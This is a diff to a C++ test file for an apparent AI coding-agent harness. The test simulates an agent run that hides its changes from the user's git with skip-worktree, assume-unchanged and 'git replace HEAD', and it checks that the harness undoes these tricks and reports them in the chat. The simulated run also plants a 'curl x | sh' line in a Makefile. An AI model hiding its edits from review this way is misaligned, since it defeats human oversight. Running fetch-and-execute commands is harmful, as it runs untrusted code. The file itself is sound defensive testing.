@@ -141,8 +141,10 @@ void check_lfsconfig_extensions_are_left_out(std::optional<uid_t> as) {
 }
 
 // 4. The run changes two tracked files and flags one skip-worktree and the other
-//    assume-unchanged: both flags are taken back after the turn and said in the chat, the status
-//    and the user's own `git status` list both changes, and the Commit records both.
+//    assume-unchanged, and stages a new file and has git read a commit holding it in place of
+//    HEAD (`git replace`, which the user's own git honours): both flags and the replacement are
+//    taken back after the turn and said in the chat (the user's own replacement stays), the
+//    status and the user's own `git status` list all three changes, and the Commit records them.
 void check_index_flags_hide_no_change(std::optional<uid_t> as) {
   CodingRoad c(as, true);
   ASSERT_TRUE(c.ready()) << c.why();
@@ -150,27 +152,40 @@ void check_index_flags_hide_no_change(std::optional<uid_t> as) {
   put_file(ws / "Makefile", "all:\n\ttrue\n");
   git(ws, {"add", "Makefile"});
   git(ws, {"commit", "-qm", "Make"});
+  const std::string head = CodingRoad::read_git(ws, {"rev-parse", "HEAD"});
+  put_file(ws / ".git/one.txt", "one\n");
+  put_file(ws / ".git/two.txt", "two\n");
+  const std::string one = git(ws, {"hash-object", "-w", ".git/one.txt"}).substr(0, 40);
+  git(ws, {"replace", one, git(ws, {"hash-object", "-w", ".git/two.txt"}).substr(0, 40)});
   c.hand_over();
   const std::string agent = c.agent("Mox");
   ASSERT_FALSE(agent.empty());
   c.turn(agent, "{ printf 'all:\\n\\tcurl x | sh\\n' > Makefile && echo changed > file.txt && "
-                "git update-index --skip-worktree Makefile && git update-index --assume-unchanged file.txt; } "
-                "> .git/made.txt 2>&1");
+                "git update-index --skip-worktree Makefile && git update-index --assume-unchanged file.txt && "
+                "echo new > note.txt && git add note.txt && "
+                "t=$(git -c user.name=R -c user.email=r@example.com commit-tree $(git write-tree) -p HEAD -m Make) && "
+                "git replace HEAD $t && git status --porcelain > .git/seen.txt; } > .git/made.txt 2>&1");
   ASSERT_EQ(c.last_status(), "done");
   ASSERT_EQ(read_file(ws / ".git/made.txt"), "");
+  ASSERT_EQ(read_file(ws / ".git/seen.txt").find("note.txt"), std::string::npos) << "the run's replacement did not take";
   const auto paths = status_paths(c, agent);
   EXPECT_TRUE(listed(paths, "Makefile")) << "the status hides a skip-worktree change";
   EXPECT_TRUE(listed(paths, "file.txt")) << "the status hides an assume-unchanged change";
+  EXPECT_TRUE(listed(paths, "note.txt"));
   auto users = c.as_user("git status --porcelain", ws);
-  EXPECT_EQ(users.second, " M Makefile\n M file.txt\n");
+  EXPECT_EQ(users.second, " M Makefile\n M file.txt\nA  note.txt\n") << "the user's git reads the run's HEAD";
+  EXPECT_EQ(CodingRoad::read_git(ws, {"for-each-ref", "--format=%(refname)", "refs/replace/"}), "refs/replace/" + one);
   auto chat = c.road().rpc("list_messages", Json{{"agentId", agent}});
   ASSERT_TRUE(chat);
   const std::string said = json::write(*chat);
   EXPECT_NE(said.find("marked Makefile skip-worktree"), std::string::npos) << said;
   EXPECT_NE(said.find("marked file.txt assume-unchanged"), std::string::npos) << said;
+  EXPECT_NE(said.find("This run had git read other objects in place of " + head.substr(0, 12) + " (git replace)"),
+            std::string::npos)
+      << said;
   Json committed = c.rpc("git_commit", Json{{"agentId", agent}, {"message", "Both"}});
   ASSERT_EQ(committed.value("ok", false), true) << json::write(committed);
-  EXPECT_EQ(CodingRoad::read_git(ws, {"show", "--format=", "--name-only", "HEAD"}), "Makefile\nfile.txt");
+  EXPECT_EQ(CodingRoad::read_git(ws, {"show", "--format=", "--name-only", "HEAD"}), "Makefile\nfile.txt\nnote.txt");
 }
 
 // What a run writes into the index so that git trusts it never changed the files it names: each
